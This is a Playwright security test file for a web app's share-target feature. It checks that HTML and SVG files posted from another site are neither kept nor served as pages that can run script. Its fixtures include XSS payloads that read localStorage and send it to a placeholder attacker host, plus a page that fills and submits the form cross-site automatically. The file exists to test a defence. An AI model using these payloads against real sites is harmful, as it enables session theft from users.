import { createServer, type Server } from "node:http";
import type { AddressInfo } from "node:net";
import { expect, type Page, test } from "@playwright/test";
import { expectHome, logIn } from "./helpers/app-page";
import { namedPerson } from "./helpers/people";

// Another site posts the share form itself, as any page may: its "picture" must never become a
// page of the app's origin, where a script would read the stored session.
let attacker: Server;
let attackerUrl: string;
const stolen: string[] = [];

const payloads = {
  html: {
    name: "photo.html",
    type: "text/html",
    content: `<!doctype html><img src=x onerror="fetch('ATTACKER/steal?img')"><script>localStorage.setItem('pwned','html');fetch('ATTACKER/steal?'+encodeURIComponent(JSON.stringify(localStorage)))</script>`,
  },
  svg: {
    name: "kettle.svg",
    type: "image/svg+xml",
    content: `<svg xmlns="http://www.w3.org/2000/svg"><script>localStorage.setItem('pwned','svg');fetch('ATTACKER/steal?'+encodeURIComponent(JSON.stringify(localStorage)))</script></svg>`,
  },
  // a real picture, 1 x 1
  png: {
    name: "kettle.png",
    type: "image/png",
    base64:
      "iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==",
  },
} as const;

/** The attacker's page: it fills the form's file field by script and posts it to the app at once. */
function attackPage(appOrigin: string, kind: keyof typeof payloads): string {
  const payload = payloads[kind];
  const content = "content" in payload ? payload.content.replaceAll("ATTACKER", attackerUrl) : "";
  return `<!doctype html><body>
<form id="f" method="post" enctype="multipart/form-data" action="${appOrigin}/share">
  <input type="hidden" name="text" value="Shared ${kind}"><input type="file" name="files">
</form>
<script>
  const bytes = ${"base64" in payload ? `Uint8Array.from(atob(${JSON.stringify(payload.base64)}), (c) => c.charCodeAt(0))` : JSON.stringify(content).replaceAll("<", "\\u003c")};
  const files = new DataTransfer();
  files.items.add(new File([bytes], ${JSON.stringify(payload.name)}, { type: ${JSON.stringify(payload.type)} }));
  document.querySelector("input[type=file]").files = files.files;
  document.getElementById("f").submit();
</script></body>`;
}

test.beforeAll(async ({ baseURL }) => {
  attacker = createServer((req, res) => {
    const url = new URL(req.url ?? "/", attackerUrl);
    if (url.pathname === "/steal") {
      stolen.push(url.search);
      res.writeHead(204, { "access-control-allow-origin": "*" }).end();
      return;
    }
    const kind = url.searchParams.get("kind") as keyof typeof payloads;
    if (!(kind in payloads)) return void res.writeHead(404).end();
    res.writeHead(200, { "content-type": "text/html" }).end(attackPage(baseURL!, kind));
  });
  await new Promise<void>((resolve) => attacker.listen(0, "127.0.0.1", resolve));
  // "localhost" and "127.0.0.1" are different sites to the browser
  attackerUrl = `http://localhost:${(attacker.address() as AddressInfo).port}`;
});
test.afterAll(() => new Promise((resolve) => attacker.close(resolve)));

/** Waits until the app's service worker controls the page, as it does for an installed app. */
async function underWorker(page: Page) {
  await page.evaluate(() => navigator.serviceWorker.ready);
  if (await page.evaluate(() => navigator.serviceWorker.controller === null)) await page.reload();
  await expect.poll(() => page.evaluate(() => navigator.serviceWorker.controller !== null)).toBe(true);
}

const keptFiles = (page: Page) =>
  page.evaluate(async () => {
    const cache = await caches.open("kindrel-shared-files");
    return (await cache.keys()).map((request) => new URL(request.url).pathname);
  });

const shareScreen = (page: Page) => page.getByRole("heading", { name: "Create Gift" });

for (const kind of ["html", "svg"] as const) {
  test(`a cross-site share whose picture is ${kind} runs nothing and leaves nothing`, async ({
    page,
    request,
    baseURL,
  }) => {
    stolen.length = 0;
    const person = await namedPerson(request, `Hana ${kind}`);
    await logIn(page, person.email, person.password);
    await expectHome(page);
    await underWorker(page);

    const visited: URL[] = [];
    page.on("request", (r) => void visited.push(new URL(r.url())));
    await page.goto(`${attackerUrl}/?kind=${kind}`);
    // the share itself goes through, without its file
    await expect(shareScreen(page)).toBeVisible();
    const shares = visited.filter((url) => url.origin === baseURL && url.pathname === "/share");
    expect(shares.map((url) => url.search).join()).toContain(`text=Shared+${kind}`);
    expect(shares.flatMap((url) => url.searchParams.getAll("file"))).toEqual([]);
    await expect(page.getByLabel("Title")).toHaveValue(`Shared ${kind}`);
    expect(new URL(page.url()).origin).toBe(baseURL);

    // whatever was kept, opened as the attacker would open it
    const kept = await keptFiles(page);
    for (const address of kept) await page.goto(address);
    await page.goto("/");
    await expectHome(page);
    expect(await page.evaluate(() => localStorage.getItem("pwned"))).toBeNull();
    expect(stolen).toEqual([]);
    expect(kept).toEqual([]);
    // the address the worker once used (time, index and the sender's name) leads to nothing
    const guessed = await page.goto(`/shared-files/${Date.now()}-0-${payloads[kind].name}`);
    expect(guessed!.status()).toBe(404);
    expect(guessed!.headers()["content-security-policy"]).toBe("sandbox");
  });
}

test("a shared picture is kept by a random name, served so it cannot run, and removed once taken", async ({
  page,
  request,
}) => {
  const person = await namedPerson(request, "Pia Picture");
  await page.goto("/");
  await underWorker(page);

  // signed out: the share waits for the log-in, its picture in the worker's cache
  await page.goto(`${attackerUrl}/?kind=png`);
  await expect(page.getByRole("button", { name: "Log in" })).toBeVisible();
  const [kept] = await keptFiles(page);
  expect(kept).toMatch(/^\/shared-files\/[0-9a-f]{32}$/);
  const served = await page.evaluate(async (address) => {
    const answer = await fetch(address);
    return {
      status: answer.status,
      headers: Object.fromEntries(answer.headers),
      size: (await answer.blob()).size,
    };
  }, kept!);
  expect(served).toEqual({
    status: 200,
    headers: {
      "content-type": "image/png",
      "content-security-policy": "sandbox",
      "x-content-type-options": "nosniff",
      "cache-control": "no-store",
    },
    size: 70,
  });

  await logIn(page, person.email, person.password);
  await expect(shareScreen(page)).toBeVisible();
  await expect(page.getByLabel("Title")).toHaveValue("Shared png");
  await expect.poll(() => keptFiles(page)).toEqual([]);
  expect((await page.goto(kept!))!.status()).toBe(404);
});
